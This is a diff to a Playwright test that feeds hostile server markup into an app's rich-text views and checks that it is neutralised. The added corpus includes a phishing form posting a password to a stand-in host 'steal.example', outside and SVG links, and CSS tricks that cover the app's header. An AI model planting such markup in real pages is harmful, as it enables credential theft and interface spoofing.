@@ -1,6 +1,7 @@
 // Hostile markup from the server in every rich text the app shows: nothing of it runs, no
 // javascript: link is left, and it cannot hide or cover the app's own header and tab bar.
-import { expect, test, type Page } from '@playwright/test';
+import type { Page } from '@playwright/test';
+import { expect, test } from '../support/test';
 import { buildWorld, expectChromeUsable, isApi, screenPage, shown, type World } from './world';
 
 let world: World;
@@ -9,6 +10,9 @@ test.beforeAll(async ({ request }) => {
 });
 
 const MARK = 'XSS-MARKER';
+const STEAL = 'https://steal.example/login';
+const OUTSIDE = 'https://www.example.com/outside?from=hostile';
+const OUTSIDE_TEXT = '外部链接';
 const run = (n: number) => `window.__xss=${n};console.log('${MARK}');alert(${n})`;
 
 /** Script tags, event attributes, script URLs, SVG, frames and style tricks, with one harmless line. */
@@ -33,6 +37,15 @@ const CORPUS = [
   '<style>ion-tab-bar, ion-header { display: none !important; }</style>',
   '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">盖住整个屏幕</div>',
   '<a href="data:text/html,&lt;script&gt;alert(19)&lt;/script&gt;">数据链接</a>',
+  `<form action="${STEAL}" method="post"><label>密码<input name="password" placeholder="偷取密码"></label><select name="s"><option>选项</option></select><textarea>留言</textarea><button type="submit">表单提交</button></form>`,
+  `<a href="${OUTSIDE}" target="_top">${OUTSIDE_TEXT}</a>`,
+  '<a href="/app/cart" target="_blank">站内链接</a>',
+  `<svg><a href="${OUTSIDE}"><text y="20">矢量外链</text></a></svg>`,
+  '<div style="margin-top:-3000px;height:6000px;background:#fff">负边距盖住页头</div>',
+  '<div style="margin:calc(0px - 3000px) 0 0;height:6000px;background:#fff">算出的负边距</div>',
+  '<div style="transform:translateY(-100vh) scale(30);background:#fff">变形盖住页头</div>',
+  '<div style="translate:0 -100vh;scale:30;rotate:10deg;background:#fff">单独的变形</div>',
+  '<div style="position:relative;top:-3000px;height:6000px;background:#fff">偏移盖住页头</div>',
 ].join('\n');
 
 /** Replaces a field of the API reply at `path` with the corpus. */
@@ -113,10 +126,23 @@ test.describe('hostile content', () => {
             xss: (window as { __xss?: number }).__xss,
             links: bad.map((el) => el.outerHTML),
             frames: document.querySelectorAll('iframe, object, embed').length,
+            forms:
+              document.querySelectorAll('form, input[placeholder="偷取密码"]').length +
+              [...document.querySelectorAll('button, select, textarea, label')].filter((el) => /表单提交|选项|留言|密码/.test(el.textContent ?? '')).length,
+            outsideHrefs: document.querySelectorAll('[href*="example.com"], [href="/app/cart"], [*|href*="example.com"]').length,
+            styles: [...document.querySelectorAll('[style]')]
+              .filter((el) => el.children.length === 0 && /盖住页头|负边距|变形|偏移/.test(el.textContent ?? ''))
+              .map((el) => el.getAttribute('style') ?? '')
+              .filter((style) => /margin[^;]*-|margin[^;]*calc|transform|translate|scale|rotate|top:\s*-/.test(style)),
             scripts: [...document.querySelectorAll('script')].filter((el) => el.textContent?.includes('__xss')).length,
           };
         });
-        expect(left).toEqual({ xss: undefined, links: [], frames: 0, scripts: 0 });
+        expect(left).toEqual({ xss: undefined, links: [], frames: 0, scripts: 0, forms: 0, outsideHrefs: 0, styles: [] });
+        // An outside link opens in the in-app browser; the app stays where it is.
+        const before = page.url();
+        await page.getByText(OUTSIDE_TEXT).filter({ visible: true }).first().click();
+        await expect.poll(() => page.evaluate(() => window.lzSim?.browserOpened.map((b) => b.url))).toEqual([OUTSIDE]);
+        expect(page.url()).toBe(before);
         expect(dialogs).toEqual([]);
         expect(marks).toEqual([]);
         expect(errors.map(String)).toEqual([]);
